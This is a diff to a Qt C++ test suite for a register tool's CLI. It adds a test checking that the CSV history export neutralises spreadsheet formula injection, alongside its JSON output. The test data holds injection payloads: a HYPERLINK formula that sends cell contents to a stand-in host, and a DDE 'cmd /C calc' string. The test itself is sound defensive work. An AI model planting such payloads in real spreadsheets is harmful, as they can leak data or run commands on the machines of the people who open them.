@@ -3,6 +3,7 @@
 // a result that cannot be kept reported as such, and the register's own verbs (history,
 // verify, certificate).
 #include "cli_run.h"
+#include "register_store.h"
 #include "sim_process.h"
 
 #include <QDir>
@@ -98,6 +99,38 @@ qint64 entryCount(const QString& registerFile)
     return count;
 }
 
+// The rows of a CSV text: fields split at commas outside quotes, "" inside quotes as ".
+QList<QStringList> csvRows(const QString& text)
+{
+    QList<QStringList> rows;
+    QStringList row;
+    QString field;
+    bool quoted = false;
+    for (qsizetype i = 0; i < text.size(); ++i) {
+        const QChar c = text[i];
+        if (quoted) {
+            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
+                field += u'"';
+                ++i;
+            } else if (c == u'"') {
+                quoted = false;
+            } else {
+                field += c;
+            }
+        } else if (c == u'"') {
+            quoted = true;
+        } else if (c == u',') {
+            row << std::exchange(field, {});
+        } else if (c == u'\n') {
+            row << std::exchange(field, {});
+            rows << std::exchange(row, {});
+        } else {
+            field += c;
+        }
+    }
+    return rows;
+}
+
 } // namespace
 
 class TestCliRegister : public QObject
@@ -116,6 +149,7 @@ private slots:
     void applyAndCommissionSendNothingWithoutTheRegister_data();
     void applyAndCommissionSendNothingWithoutTheRegister();
     void anApplyWhoseResultCannotBeKeptIsNeverSuccess();
+    void historyCsvRunsNoFormulaInASpreadsheet();
     void applyWithoutARegisterSaysSoAndKeepsNothing();
 
 private:
@@ -348,6 +382,8 @@ void TestCliRegister::applyAndCommissionKeepEachChange()
     QVERIFY(result["result_detail"].toString().contains("started as entry 1"));
     for (const QJsonObject& entry : {started, result}) {
         QCOMPARE(entry["action"].toString(), verb);
+        QCOMPARE(entry["tag"].toString(), tag);
+        QCOMPARE(entry["identification"].toString(), QStringLiteral("QV418K-TR SIM V1.0"));
         QCOMPARE(entry["operator"].toString(), QStringLiteral("Dana"));
         QCOMPARE(entry["reason"].toString(), QStringLiteral("loop check"));
         QCOMPARE(entry["as_found"].toObject()["ad1_urv"].toString(), QStringLiteral("120.5"));
@@ -442,6 +478,56 @@ void TestCliRegister::applyWithoutARegisterSaysSoAndKeepsNothing()
     QCOMPARE(sim.config().value("ad1urv"), QStringLiteral("100.0"));
     QVERIFY2(!QFileInfo::exists(defaultRegister) || entryCount(defaultRegister) == 0,
              "the default register gained an entry");
+}
+
+void TestCliRegister::historyCsvRunsNoFormulaInASpreadsheet()
+{
+    struct Case
+    {
+        QString text;  // the tag and the reason
+        QString inCsv; // the field a spreadsheet reads
+    };
+    // Control characters come out escaped (\x09), after the quote.
+    const QList<Case> cases = {
+        {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")",
+         "'=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(1+1)*cmd", "'@SUM(1+1)*cmd"},
+        {"\t=1+1", "'\\x09=1+1"},
+        {"\r=1+1", "'\\x0D=1+1"},
+        {"LT-104 = ok", "LT-104 = ok"},
+    };
+    const QString registerFile = m_dir.filePath("formulas.sqlite");
+    {
+        auto store = qv::Register::open(registerFile);
+        for (const Case& each : cases) {
+            qv::RegisterEntry entry;
+            entry.operatorName = each.text;
+            entry.tag = each.text;
+            entry.reason = each.text;
+            entry.action = QStringLiteral("write");
+            entry.result = QStringLiteral("verified");
+            store->append(entry);
+        }
+    }
+    const CliRun run = runCli({"history", "--csv", "--register", registerFile});
+    QVERIFY2(run.exitCode == 0, qPrintable(describe(run)));
+    const QList<QStringList> rows = csvRows(run.out);
+    QCOMPARE(rows.size(), cases.size() + 1);
+    const QStringList header = rows[0];
+    for (qsizetype i = 0; i < cases.size(); ++i) {
+        const Case& each = cases[cases.size() - 1 - i]; // newest first
+        const QStringList& row = rows[i + 1];
+        QCOMPARE(row.size(), header.size());
+        for (const char* column : {"operator", "tag", "reason"}) {
+            QCOMPARE(row[header.indexOf(QLatin1String(column))], each.inCsv);
+        }
+    }
+    // --json keeps the text as it is.
+    const QJsonArray entries = historyOf(registerFile);
+    QCOMPARE(entries.size(), cases.size());
+    QCOMPARE(entries.last().toObject()["tag"].toString(), cases.first().text);
 }
 
 QTEST_GUILESS_MAIN(TestCliRegister)
